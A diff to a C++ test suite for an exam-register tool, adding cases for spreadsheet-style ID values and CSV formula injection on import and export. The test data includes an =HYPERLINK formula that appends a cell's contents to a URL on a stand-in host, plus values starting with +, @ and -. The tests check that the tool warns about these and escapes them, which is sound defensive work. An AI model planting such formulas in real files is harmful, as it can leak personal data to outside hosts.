@@ -189,6 +189,17 @@ void RegisterToolTest::refusesAndWarns_data()
         QStringLiteral(u"全角字符已改为半角"), QStringLiteral(u"张伟|110105199405164657|HPJX-01-01||"));
     add("admission number without room", QStringLiteral(u"张伟,110105199405164657,HPJX0101,,"), false,
         QStringLiteral(u"读不出考场号和座位号"), QStringLiteral(u"张伟|110105199405164657|HPJX0101||"));
+    // An ID made to stay text in a spreadsheet, the mark left in the value.
+    add("ID after an apostrophe", QStringLiteral(u"张伟,'110105199405164657,HPJX-01-01,,"), false,
+        QStringLiteral(u"名单.csv:3:B: 警告：身份证号码前的撇号 '（表格用来保持文本的写法）已去掉，存为“110105199405164657”"),
+        QStringLiteral(u"张伟|110105199405164657|HPJX-01-01||"));
+    add("ID as a formula giving its text", QStringLiteral(u"张伟,=\"110105199405164657\",HPJX-01-01,,"), false,
+        QStringLiteral(u"名单.csv:3:B: 警告：身份证号码写成了公式 =\"…\"（表格用来保持文本的写法），"
+                       u"已取出其中的号码“110105199405164657”"),
+        QStringLiteral(u"张伟|110105199405164657|HPJX-01-01||"));
+    add("name a spreadsheet would run", QStringLiteral(u"\"=HYPERLINK(\"\"http://x/?\"\"&B6,\"\"点击\"\")\",110105199405164657,HPJX-01-01,,"),
+        false, QStringLiteral(u"名单.csv:3:A: 警告：姓名“=HYPERLINK(\"http://x/?\"&B6,\"点击\")”以“=”开头，电子表格会把它当作公式"),
+        QStringLiteral(u"=HYPERLINK(\"http://x/?\"&B6,\"点击\")|110105199405164657|HPJX-01-01||"));
     add("same admission number twice",
         QStringLiteral(u"张伟,110105199405164657,HPJX-01-01,,\n王芳,510107197708041927,HPJX-01-01,,"), false,
         QStringLiteral(u"名单.csv:4:C: 警告：准考证号“HPJX-01-01”与第 3 行重复"),
@@ -304,12 +315,33 @@ void RegisterToolTest::roundTripsThroughExport()
 {
     QFETCH(QString, exported);
     WorkFolder folder;
+    // Values a spreadsheet would run as formulas too; the sheet's own
+    // apostrophes before them are taken off, one each.
     writeFile(folder.file(QStringLiteral(u"名单.csv")),
-              utf8(kHeader + kThree + QStringLiteral(u"王𬌗,420106199509229530,\"PD,CR-01-13\",\"带\"\"引号\"\"\",\n")));
+              utf8(kHeader + kThree + QStringLiteral(u"王𬌗,420106199509229530,\"PD,CR-01-13\",\"带\"\"引号\"\"\",\n") +
+                   QStringLiteral(u"\"=HYPERLINK(\"\"http://x/?\"\"&B6,\"\"点击\"\")\",%1,HPJX-02-01,,-\n"
+                                  u"+1,%2,HPJX-02-02,@x,''=x\n"
+                                  u"@x,%3,HPJX-02-03,,'''=x\n")
+                       .arg(madeUpId(1), madeUpId(2), madeUpId(3))));
     QCOMPARE(runRegisterTool({QStringLiteral("import"), QStringLiteral(u"名单.csv")}, folder.path()).exitCode, 0);
+    QCOMPARE(registerRows(folder.file(kRegisterFile)).mid(4),
+             (QStringList{QStringLiteral(u"=HYPERLINK(\"http://x/?\"&B6,\"点击\")|%1|HPJX-02-01||-").arg(madeUpId(1)),
+                          QStringLiteral(u"+1|%1|HPJX-02-02|@x|'=x").arg(madeUpId(2)),
+                          QStringLiteral(u"@x|%1|HPJX-02-03||''=x").arg(madeUpId(3))}));
     ToolRun run = runRegisterTool({QStringLiteral("export"), QStringLiteral("-o"), exported}, folder.path());
     QVERIFY2(run.exitCode == 0, qPrintable(run.err));
     QCOMPARE(modeOf(folder.file(exported)), mode_t(0600));
+    if (exported.endsWith(QStringLiteral(".csv"))) {
+        // A spreadsheet opening the CSV shows these as text, not as formulas.
+        QFile file(folder.file(exported));
+        QVERIFY(file.open(QIODevice::ReadOnly));
+        const QString csv = QString::fromUtf8(file.readAll());
+        for (const QString& row :
+             {QStringLiteral(u"\"'=HYPERLINK(\"\"http://x/?\"\"&B6,\"\"点击\"\")\",%1,HPJX-02-01,,'-\r\n").arg(madeUpId(1)),
+              QStringLiteral(u"'+1,%1,HPJX-02-02,'@x,''=x\r\n").arg(madeUpId(2)),
+              QStringLiteral(u"'@x,%1,HPJX-02-03,,'''=x\r\n").arg(madeUpId(3))})
+            QVERIFY2(csv.contains(row), qPrintable(csv));
+    }
     run = runRegisterTool({QStringLiteral("import"), exported, QStringLiteral("-o"), QStringLiteral("again.edb")},
                           folder.path());
     QVERIFY2(run.exitCode == 0, qPrintable(run.err));
